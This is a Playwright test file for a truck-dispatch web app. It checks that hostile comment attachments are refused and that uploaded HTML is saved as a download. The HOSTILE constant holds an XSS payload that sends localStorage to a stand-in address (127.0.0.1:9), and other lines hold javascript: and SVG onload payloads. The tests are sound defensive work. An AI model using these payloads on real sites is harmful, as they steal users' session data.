import { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { expectJobsPage, login, openStop, toast } from './session';

const DALLAS = { latitude: 32.7767, longitude: -96.797 };
const SHOTS = process.env['SHOTS_DIR'];
const REFUSED = 'This attachment is not a file of the dispatch service: it was not opened';

/** Markup that, run as the app, would show a dialog, leave a mark on the app's window and send the session away. */
const HOSTILE =
  '<script>alert(document.domain);(window.opener||window.parent||window).stolen=Object.keys(localStorage).join();' +
  'location.href="http://127.0.0.1:9/?t="+encodeURIComponent(JSON.stringify(localStorage))</script>';

/** Everything that would show that a file ran: dialogs, new windows, requests outside the app's own services. */
function watch(page: Page, allowed: string[]) {
  const seen = { dialogs: [] as string[], windows: 0, strayRequests: [] as string[] };
  page.on('dialog', (d) => {
    seen.dialogs.push(d.message());
    void d.dismiss();
  });
  page.context().on('page', (p) => {
    seen.windows++;
    p.on('dialog', (d) => {
      seen.dialogs.push(d.message());
      void d.dismiss();
    });
  });
  page.context().on('request', (r) => {
    if (!allowed.some((origin) => r.url().startsWith(origin))) seen.strayRequests.push(r.url());
  });
  return seen;
}

// The offline worker would answer the app's requests itself, out of the reach of page.route.
test.use({ geolocation: DALLAS, permissions: ['geolocation'], viewport: { width: 390, height: 844 }, serviceWorkers: 'block' });

test('an attachment that is not a file of the dispatch service is refused and never runs', async ({ page, stack }) => {
  const app = new URL(stack.appUrl).origin;
  const dispatch = new URL(stack.dispatchUrl);
  const seen = watch(page, [app, dispatch.origin]);
  // Comments as a tampered record could name them; the stand-in itself refuses such addresses.
  const hostile = [
    { name: 'invoice.html', url: `data:text/html,${HOSTILE}` },
    { name: 'invoice.svg', url: `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>` },
    { name: 'rates.html', url: `http://127.0.0.1:${dispatch.port}/file/rates.html` },
    { name: 'link.html', url: 'javascript:alert(document.cookie)' },
  ];
  await page.route('**/comments/find', async (route) => {
    const response = await route.fetch();
    const thread = (await response.json()) as unknown[];
    thread.push({
      _id: 'tampered',
      topicId: 'FB1201',
      topicType: 'stop',
      username: 'kwilson',
      firstName: 'Karen',
      lastName: 'Wilson',
      text: 'Updated rate sheet attached',
      attachments: hostile,
      date: new Date().toISOString(),
    });
    await route.fulfill({ response, json: thread });
  });

  await login(page, stack.appUrl);
  await expectJobsPage(page);
  const details = await openStop(page, 'FB1201 | Pickup', 'Grand Prairie Cold Storage');
  const entry = details.locator('comments .comment').filter({ hasText: 'Updated rate sheet attached' });
  await expect(entry).toBeVisible();
  const appAddress = page.url();

  for (const { name } of hostile) {
    await entry.getByRole('button', { name }).click();
    await expect(toast(page, REFUSED)).toBeVisible();
    if (SHOTS && name === 'invoice.html') await page.screenshot({ path: `${SHOTS}/attachment-refused.png` });
    await toast(page, REFUSED).getByRole('button', { name: 'Close' }).click();
    await expect(toast(page, REFUSED)).toHaveCount(0);
  }

  expect(seen.dialogs).toEqual([]);
  expect(seen.windows).toBe(0);
  expect(seen.strayRequests).toEqual([]);
  expect(page.url()).toBe(appAddress);
  expect(await page.evaluate(() => (window as { stolen?: unknown }).stolen)).toBeUndefined();
  await expect(toast(page, 'File successfully downloaded')).toHaveCount(0);
  // The driver is still at work on the same screen.
  await expect(details.locator('.name')).toHaveText('Grand Prairie Cold Storage');
});

test('a file the driver uploaded is saved as a file, even markup, and plain text opens to read', async ({ page, stack }) => {
  const seen = watch(page, [new URL(stack.appUrl).origin, stack.dispatchUrl, 'blob:']);
  await login(page, stack.appUrl);
  await expectJobsPage(page);
  const details = await openStop(page, 'FB1201 | Pickup', 'Grand Prairie Cold Storage');
  const thread = details.locator('comments');
  const input = thread.getByRole('textbox', { name: 'Send Comment' }).and(page.locator('input:not(.cloned-input)'));
  await expect(input).toBeEnabled();

  for (const file of [
    { name: 'dock-note.html', mimeType: 'text/html', buffer: Buffer.from(HOSTILE) },
    { name: 'seal.txt', mimeType: 'text/plain', buffer: Buffer.from('Seal 4471 intact') },
  ]) {
    const chooser = page.waitForEvent('filechooser');
    await thread.getByRole('button', { name: 'Attach a file' }).click();
    await (await chooser).setFiles(file);
  }
  await input.fill('Dock note and seal');
  await thread.getByRole('button', { name: 'Send' }).click();
  const entry = thread.locator('.comment').filter({ hasText: 'Dock note and seal' });
  await expect(entry).toBeVisible();

  // Markup is handed to the device as a file to keep, never shown as a page of the app.
  const download = page.waitForEvent('download');
  await entry.getByRole('button', { name: 'dock-note.html' }).click();
  const saved = await download;
  expect(saved.suggestedFilename()).toBe('dock-note.html');
  expect(await saved.failure()).toBeNull();
  await expect(toast(page, 'File successfully downloaded')).toBeVisible();
  expect(seen.windows).toBe(0);

  const opened = page.context().waitForEvent('page');
  await entry.getByRole('button', { name: 'seal.txt' }).click();
  const viewer = await opened;
  await expect(viewer.locator('body')).toHaveText('Seal 4471 intact');

  expect(seen.dialogs).toEqual([]);
  expect(seen.strayRequests).toEqual([]);
  expect(await page.evaluate(() => (window as { stolen?: unknown }).stolen)).toBeUndefined();
});
